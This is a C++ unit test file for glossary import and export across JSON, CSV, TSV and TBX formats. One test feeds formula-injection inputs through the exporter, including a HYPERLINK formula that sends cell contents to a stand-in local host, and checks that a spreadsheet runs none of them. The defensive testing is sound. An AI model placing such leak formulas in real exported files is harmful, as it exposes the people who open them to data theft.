#include "core/storage/glossaries/glossary_io.h"

#include "support/environment.h"
#include "support/process.h"
#include "support/results.h"

namespace tarvelin {
namespace {

using namespace test;
using namespace glossary_io;
using Format = GlossaryExchangeFormat;
using testing::ElementsAre;
using testing::HasSubstr;
using testing::Pair;

const GlossaryRecord kAvoid{.name = "Avoid", .kind = GlossaryKind::Forbidden, .source_locale = "en"};
const GlossaryTermRecord kAwkward{.id = "1",
                                  .term = "R&D, \"<new>\"\n🚀",
                                  .case_sensitive = false,
                                  .part_of_speech = "noun",
                                  .definition = "tab\there",
                                  .notes = "it's old",
                                  .replacement = "research",
                                  .translations = {{"de", {"de", "F&E"}}, {"fr", {"fr", "R\u00A0&\u00A0D"}}}};

GlossaryImportPreview read(Format format, std::string_view text) {
    return must(parse_glossary_str(format, text, "en", GlossaryKind::Protected));
}

TEST(GlossaryExchange, ReimportKeepsWhatEachFormatCarries) {
    const GlossaryTermUpsert whole = kAwkward.to_upsert();
    GlossaryTermUpsert without_options = whole;
    without_options.case_sensitive = true;
    without_options.replacement.reset();

    const std::tuple<Format, GlossaryKind, GlossaryTermUpsert> cases[] = {
        {Format::Json, GlossaryKind::Forbidden, whole},
        {Format::Csv, GlossaryKind::Terminology, whole},
        {Format::Tsv, GlossaryKind::Terminology, whole},
        {Format::Tbx, GlossaryKind::Forbidden, without_options},
    };
    for (const auto& [format, kind, term] : cases) {
        const std::string text = export_glossary_to_string(kAvoid, {&kAwkward, 1}, format);
        const GlossaryImportPreview preview = read(format, text);
        EXPECT_EQ(preview.kind, kind) << text;
        EXPECT_THAT(preview.terms, ElementsAre(term)) << text;
    }
}

TEST(GlossaryExchange, OtherReadersFindTheSameTerm) {
    REQUIRE_TOOL("python3");
    const std::pair<Format, std::string> readers[] = {
        {Format::Csv, "next(csv.DictReader(sys.stdin))['term']"},
        {Format::Json, "json.load(sys.stdin)['terms'][0]['term']"},
        {Format::Tbx, "xml.parse(sys.stdin).find('.//{*}term').text"},
    };
    for (const auto& [format, expression] : readers) {
        const std::string script = "import csv, json, sys, xml.etree.ElementTree as xml; print(" + expression + ")";
        EXPECT_EQ(output_of({"python3", "-X", "utf8", "-c", script},
                            {.input = export_glossary_to_string(kAvoid, {&kAwkward, 1}, format)}),
                  kAwkward.term + "\n");
    }
}

// Every cell that a spreadsheet would run as a formula, in every column: a real spreadsheet opening the export runs
// none of them, and the import reads each back as it was written, the apostrophe that marks it as text taken off again.
TEST(GlossaryExchange, SpreadsheetsRunNoFormulaOfAnExportThatReadsBackUnchanged) {
    REQUIRE_TOOL("soffice");
    const auto term = [](std::string text, std::string other) {
        return GlossaryTermRecord{.id = text,
                                  .term = text,
                                  .part_of_speech = other,
                                  .definition = other,
                                  .notes = other,
                                  .replacement = other,
                                  .translations = {{"de", {"de", other}}}};
    };
    const std::vector<GlossaryTermRecord> terms = {
        term("=HYPERLINK(\"http://127.0.0.1:18761/?leak=\"&A1,\"Click\")", "=1+1"),
        term("+SUM(1,2)", "-2+3"),
        term("@SUM(1,2)", "@A1"),
        term("\t=4+4", "\r=5+5"),
        term("'=6+6", "''-7+7"),
        term("'til", "-"),
    };
    std::vector<GlossaryTermUpsert> upserts;
    for (const GlossaryTermRecord& record : terms)
        upserts.push_back(record.to_upsert());
    const TempDir folder;
    for (const auto& [format, filter] :
         {std::pair(Format::Csv, "CSV:44,34,76"), std::pair(Format::Tsv, "CSV:9,34,76")}) {
        const std::string text = export_glossary_to_string(kAvoid, terms, format);
        EXPECT_THAT(read(format, text).terms, testing::ElementsAreArray(upserts)) << text;

        const Path file = folder.write(format == Format::Csv ? "terms.csv" : "terms.tsv", text);
        output_of({"soffice", "--headless", "--infilter=" + std::string(filter), "--convert-to", "fods", "--outdir",
                   folder.path().native(), file.native()});
        const std::string sheet = folder.read("terms.fods");
        EXPECT_THAT(sheet, HasSubstr("HYPERLINK")) << "the cells are there as text";
        EXPECT_THAT(sheet, testing::Not(HasSubstr("table:formula")));
    }
}

TEST(GlossaryExchange, TheTbxOfATermWithAControlCharacterIsXmlAndSaysWhatItCouldNotCarry) {
    REQUIRE_TOOL("xmllint");
    // Stored before such characters were refused.
    GlossaryTermRecord old = kAwkward;
    old.term = "Info\x1CSep";
    old.notes = "a\x01b\x02";
    const std::string text = export_glossary_to_string(kAvoid, {&old, 1}, Format::Tbx);
    EXPECT_EQ(output_of({"xmllint", "--noout", "-"}, {.input = text}), "");
    EXPECT_THAT(read(Format::Tbx, text).terms.at(0).term, "Info\uFFFDSep");

    const GlossaryFormatLosses tbx = glossary_format_losses(Format::Tbx, kAvoid, {&old, 1});
    EXPECT_EQ(tbx, (GlossaryFormatLosses{.case_insensitive_terms = 1, .replacements = 1, .unwritable_chars = 3}));
    const GlossaryRecord protected_terms{.name = "Brand", .kind = GlossaryKind::Protected, .source_locale = "en"};
    EXPECT_EQ(glossary_format_losses(Format::Csv, protected_terms, {&kAwkward, 1}),
              (GlossaryFormatLosses{.kind = GlossaryKind::Protected}));
    EXPECT_FALSE(glossary_format_losses(Format::Json, kAvoid, {&old, 1}).any());
}

TEST(GlossaryExchange, ReadsHandMadeTables) {
    const GlossaryImportPreview preview =
        read(Format::Csv, "\uFEFFdnt, Keyword ,case,de,de\r\nx,Cart, No ,Korb, \r\n\r\nx, ,,skipped\r\nx,Short");
    ASSERT_EQ(preview.terms.size(), 2U);
    EXPECT_FALSE(preview.terms[0].case_sensitive);
    EXPECT_THAT(preview.terms[0].translations, ElementsAre(Pair("de", "Korb")));
    EXPECT_EQ(preview.terms[1], GlossaryTermUpsert{.term = "Short"});
}

TEST(GlossaryExchange, ReadsCurrentTbxWithTheSourceTermLast) {
    const GlossaryImportPreview preview = read(Format::Tbx, "\uFEFF"
                                                            R"(<tbx xml:lang="en"><text><body>
        <conceptEntry>
          <langSec xml:lang="de"><termSec><term><![CDATA[Datei]]></term></termSec></langSec>
          <langSec xml:lang="EN"><termSec><term>text <hi>file</hi></term></termSec></langSec>
        </conceptEntry>
        <conceptEntry><langSec xml:lang="fr"><termSec><term>seul</term></termSec></langSec></conceptEntry>
        </body></text></tbx>)");
    EXPECT_EQ(preview.kind, GlossaryKind::Terminology);
    EXPECT_THAT(preview.terms, ElementsAre(GlossaryTermUpsert{.term = "text file", .translations = {{"de", "Datei"}}},
                                           GlossaryTermUpsert{.term = "seul"}));
}

TEST(GlossaryExchange, RefusesBrokenFiles) {
    const TempDir dir;
    const std::string head = R"({"schema_version":1,"name":"n","source_locale":"en",)";
    const std::tuple<std::string, std::string, std::string> cases[] = {
        {"a.txt", "", "unsupported glossary file extension"},
        {"a.TBX", "<tbx>\n<text></tbx>", "at line 2"},
        {"a.json", "{}", "missing field `schema_version`"},
        {"a.json", head + R"("kind":"Protected","terms":[]})", "unknown variant `Protected`"},
        {"a.json", head + R"("kind":"protected","terms":[[]]})", "struct GlossaryTermUpsert with 8 elements"},
        {"a.json", head + R"("kind":"protected","terms":[{"term":5}]})", "integer `5`, expected a string"},
        {"a.json", head + R"("kind":"protected","terms":[{"term":"a","term":"b"}]})", "duplicate field `term`"},
    };
    for (const auto& [name, text, error] : cases)
        EXPECT_THAT(error_text(parse_glossary_file(dir.write(name, text), "en", {})), HasSubstr(error));
}

} // namespace
} // namespace tarvelin
